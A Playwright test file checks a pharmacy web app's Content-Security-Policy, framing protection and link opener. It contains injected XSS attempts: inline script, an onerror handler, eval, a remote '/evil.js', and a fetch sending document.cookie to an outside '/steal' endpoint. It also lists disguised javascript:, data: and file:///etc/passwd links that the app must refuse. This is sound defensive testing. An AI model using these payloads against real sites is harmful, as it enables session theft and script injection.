// The web app's own defences: its Content-Security-Policy lets only the app's own
// scripts run and only the app's server be reached, and the app hands only http and
// https links to other applications, whatever the server says.
import type { Page } from '@playwright/test';
import { expect, json, notice, openApp, openAppAs, test } from './networkFaults';

/**
 * What each injected attempt achieved: a true flag means that code ran. `outsideFetch` is
 * 'answered' or the error as text, and each entry of `violations` is the directive, a space and
 * the blocked address.
 */
interface Attempts {
  inline: boolean;
  handler: boolean;
  evalRan: boolean;
  outsideScript: boolean;
  outsideFetch: string;
  violations: string[];
}

/** What a script injected into the page (as an XSS would) manages to do. */
async function attack(page: Page, outside: string): Promise<Attempts> {
  // The callback runs inside the page and sees nothing of this module, so the outside origin is
  // passed in as an argument and the result must be plain serialisable data.
  return page.evaluate(async (outsideUrl) => {
    const w = window as unknown as Record<string, unknown>;
    const violations: string[] = [];
    // Registered before the first injection, because a violation reported earlier would reach no
    // listener and be missing from the list.
    document.addEventListener('securitypolicyviolation', (e) =>
      violations.push(`${e.effectiveDirective} ${e.blockedURI}`),
    );
    const inline = document.createElement('script');
    inline.textContent = 'window.__inlineRan = true';
    document.head.append(inline);
    const img = document.createElement('img');
    img.setAttribute('onerror', 'window.__handlerRan = true');
    // This address holds no decodable image, so the element raises an error event, and the
    // `onerror` attribute would set its flag if the policy let attribute handlers run.
    img.src = 'data:,not-an-image';
    document.body.append(img);
    // Eval from a timer callback, not from the test's own evaluation (which DevTools lets through).
    const evalRan = await new Promise<boolean>((resolve) =>
      setTimeout(() => {
        try {
          // The Function constructor counts as eval. The policy's 'wasm-unsafe-eval' covers only
          // WebAssembly compilation, so the constructor throws and the catch reports false; if
          // allowed, 1 + 1 gives 2 and the result is true.
          resolve(new Function('return 1 + 1')() === 2);
        } catch {
          resolve(false);
        }
      }, 0),
    );
    const remote = document.createElement('script');
    remote.src = `${outsideUrl}/evil.js`;
    document.head.append(remote);
    // This value survives only if the request resolves; a rejection replaces it with the error's
    // text.
    let outsideFetch = 'answered';
    try {
      await fetch(`${outsideUrl}/steal?c=${encodeURIComponent(document.cookie)}`);
    } catch (e) {
      outsideFetch = String(e);
    }
    // The image error, the remote script and the violation events all arrive asynchronously.
    // Reading the flags at once could report false for something that was merely late.
    await new Promise((r) => setTimeout(r, 500));
    return {
      inline: w.__inlineRan === true,
      handler: w.__handlerRan === true,
      evalRan,
      outsideScript: w.__remoteRan === true,
      outsideFetch,
      violations,
    };
  }, outside);
}

test.describe('the content security policy', () => {
  test('an injected inline script, event handler, eval, outside script and outside request are all refused', async ({
    page,
    server,
    faults,
  }) => {
    // The outside site is real and would serve the script and take the data.
    const direct = await fetch(`${faults.origin}/evil.js`);
    // The control: fetched outside the browser, the script really is served and mentions the flag.
    // Without this, a false `outsideScript` could just mean there was nothing to load.
    expect(await direct.text()).toContain('__remoteRan');
    // Counted after the direct fetch, so that the later slice holds only what arrives from here
    // on.
    const before = faults.received.length;
    await openApp(page, server);
    const policy = await page
      .locator('meta[http-equiv="Content-Security-Policy"]')
      .getAttribute('content');
    expect(policy).toContain("script-src 'self' 'wasm-unsafe-eval'");
    expect(policy).toContain("connect-src 'self'");
    const r = await attack(page, faults.origin);
    expect(r).toMatchObject({
      inline: false,
      handler: false,
      evalRan: false,
      outsideScript: false,
    });
    // A cross-origin refusal rejects with TypeError too, so this line alone does not show that the
    // policy acted. The connect-src violation and the empty list of received requests below
    // complete the proof.
    expect(r.outsideFetch).toMatch(/TypeError/);
    const directives = r.violations.map((v) => v.split(' ')[0]);
    // Order and repeats do not matter here: script-src-elem answers for the inline and the remote
    // script elements, script-src-attr for the handler, script-src for the Function constructor
    // and connect-src for the fetch.
    expect(directives).toEqual(
      expect.arrayContaining(['script-src-elem', 'script-src-attr', 'script-src', 'connect-src']),
    );
    expect(faults.received.slice(before)).toEqual([]);
    // The app itself carries on.
    await expect(page.locator('[data-screen="LoginPage"]')).toBeVisible();
  });

  test('the server sends the script policy with the client, and no other site can frame it', async ({
    page,
    server,
  }) => {
    // Both the root and a deeper client path must carry the header. Browsers ignore
    // frame-ancestors in a meta element, so the page's own policy tag could not give this
    // protection.
    for (const path of ['', 'home/anything']) {
      const res = await page.request.get(server.url + path);
      expect(res.headers()['content-security-policy']).toContain("frame-ancestors 'none'");
      expect(res.headers()['content-security-policy']).toContain(
        "script-src 'self' 'wasm-unsafe-eval'",
      );
    }
    await page.setContent(`<iframe id="f" src="${server.url}" width="300" height="300"></iframe>`);
    await page.waitForTimeout(1_000);
    const frame = page.frames().find((f) => f !== page.mainFrame());
    // `__rxb` is the hook the running app puts on its window, so finding it would mean the app
    // started inside the frame. An absent frame gives undefined and a failed evaluation gives
    // false; both count as not loaded.
    const loaded = await frame?.evaluate(() => '__rxb' in window).catch(() => false);
    expect(loaded ?? false).toBe(false);
  });

  test('the app works under it: its database (a WebAssembly worker) stores and searches the feed', async ({
    page,
    server,
  }) => {
    const seller = await server.createPharmacy({ name: 'صيدلية السياسة' });
    const item = await server.addItem(seller.id, { english_name: 'Policy Check 20mg' });
    const violations: string[] = [];
    // Listening starts before the app is opened, so violations during start-up, when the worker
    // and its WebAssembly load, are caught as well.
    page.on('console', (m) => {
      if (/Content Security Policy/i.test(m.text())) violations.push(m.text());
    });
    await openAppAs(page, server, await server.createPharmacy());
    const home = page.locator('[data-screen="MainHomePage"]');
    await home.getByRole('button', { name: 'تحديث قائمة الأدوية', exact: true }).click();
    await expect(notice(page)).toHaveText('تم تحديث البيانات وفحص حالة الحساب بنجاح');
    await home.getByRole('textbox', { name: 'ابحث عن اسم الدواء' }).fill('Policy Check');
    // Looked up by the id that `addItem` returned, since the server is shared by the tests of a
    // worker and its feed can hold other items.
    await expect(home.locator(`.home-card[data-item-id="${item}"]`)).toBeVisible();
    expect(violations).toEqual([]);
  });
});

test.describe('links handed to other applications', () => {
  // Several entries are disguises of one scheme: URL parsing ignores letter case, strips leading
  // spaces and drops tabs, so 'java\tscript:' still parses as javascript:. The list also has app
  // schemes and an address with no scheme of its own.
  const refused = [
    'javascript:alert(document.cookie)',
    'JavaScript:alert(1)',
    ' javascript:alert(1)',
    'java\tscript:alert(1)',
    'data:text/html,<script>alert(1)</script>',
    'vbscript:msgbox(1)',
    'file:///etc/passwd',
    'blob:https://example.com/1',
    'intent://scan/#Intent;scheme=zxing;end',
    'whatsapp://send?text=x',
    'tel:+201000000000',
    '//example.com/no-scheme',
    '',
  ];

  test('the opener refuses everything but http and https, and opens those', async ({
    page,
    server,
    context,
  }) => {
    await openApp(page, server);
    const popups: string[] = [];
    context.on('page', (p) => popups.push(p.url()));
    // Routed on the context rather than the page, so the request of a newly opened window is
    // answered here too and the test needs no real network.
    await context.route('https://example.com/**', (route) =>
      route.fulfill({ contentType: 'text/html', body: '<p>outside</p>' }),
    );
    const results = await page.evaluate(async (links) => {
      const opener = (
        window as unknown as {
          __rxb: {
            parts: {
              services: {
                urlOpener: {
                  canLaunch(u: string): Promise<boolean>;
                  launch(u: string): Promise<boolean>;
                };
              };
            };
          };
        }
      ).__rxb.parts.services.urlOpener;
      const out: [string, boolean, boolean][] = [];
      // `launch` is called even when `canLaunch` has said no, so it has to refuse by itself and
      // not rely on callers asking first.
      for (const l of links) out.push([l, await opener.canLaunch(l), await opener.launch(l)]);
      return out;
    }, refused);
    // Keeps the links that either method accepted, so a failure names the offending ones.
    expect(results.filter(([, can, did]) => can || did)).toEqual([]);
    await page.waitForTimeout(300);
    expect(popups).toEqual([]);

    // The wait begins before the launch and is awaited after it; started later, it could miss a
    // window that had already opened.
    const popup = context.waitForEvent('page');
    expect(
      await page.evaluate(() =>
        (
          window as unknown as {
            __rxb: { parts: { services: { urlOpener: { launch(u: string): Promise<boolean> } } } };
          }
        ).__rxb.parts.services.urlOpener.launch('https://example.com/ok'),
      ),
    ).toBe(true);
    expect((await popup).url()).toBe('https://example.com/ok');
    // The opened window cannot reach back into the app.
    expect(await (await popup).evaluate(() => window.opener)).toBeNull();
  });

  test('a broadcast whose link is javascript: shows its banner, and a tap only says it cannot be opened', async ({
    page,
    server,
    faults,
    context,
  }) => {
    const me = await server.createPharmacy();
    await page.goto(server.url);
    // The stub is in place before sign-in leads to the home screen, so the banner there is built
    // from this reply.
    await faults.route(
      page,
      '**/api/broadcast_api.php*',
      json(200, {
        status: true,
        title_rxbourse: 'عرض خاص',
        url_rxbourse: 'javascript:alert(document.cookie)',
      }),
    );
    await openAppAs(page, server, me);
    const banner = page.locator('[data-screen="MainHomePage"] .home-broadcast');
    await expect(banner).toContainText('عرض خاص');
    const popups: string[] = [];
    context.on('page', (p) => popups.push(p.url()));
    const dialogs: string[] = [];
    // Once a dialog listener exists, Playwright leaves the dialog to it. An alert left undismissed
    // would block the page, and the test would hang instead of reporting the message.
    page.on('dialog', (d) => {
      dialogs.push(d.message());
      void d.dismiss();
    });
    await banner.click();
    // The notice shows that the tap has been handled, so the two empty lists below are not read
    // too early.
    await expect(notice(page)).toHaveText('لا يمكن فتح الرابط حالياً');
    expect(popups).toEqual([]);
    expect(dialogs).toEqual([]);
  });

  test('a forced update whose link is javascript: keeps its dialog and opens nothing', async ({
    page,
    server,
    faults,
    context,
  }) => {
    const me = await server.createPharmacy();
    await page.goto(server.url);
    // The reply's `server_version` of 9.9.9 is what the dialog then shows as V9.9.9.
    await faults.route(
      page,
      '**/api/check_version.php*',
      json(200, {
        status: true,
        needs_update: true,
        url: 'javascript:alert(1)',
        server_version: '9.9.9',
      }),
    );
    await openAppAs(page, server, me);
    const dialog = page.getByRole('alertdialog');
    await expect(dialog).toContainText('تحديث إجباري جديد V9.9.9');
    const popups: string[] = [];
    context.on('page', (p) => popups.push(p.url()));
    const alerts: string[] = [];
    page.on('dialog', (d) => {
      alerts.push(d.message());
      void d.dismiss();
    });
    await dialog.getByRole('button', { name: 'تحديث التطبيق الآن' }).click();
    // A refused link gives this test no signal to wait for, so a fixed pause leaves time for a
    // window or an alert to appear.
    await page.waitForTimeout(500);
    expect(popups).toEqual([]);
    expect(alerts).toEqual([]);
    await expect(dialog).toBeVisible();
  });
});
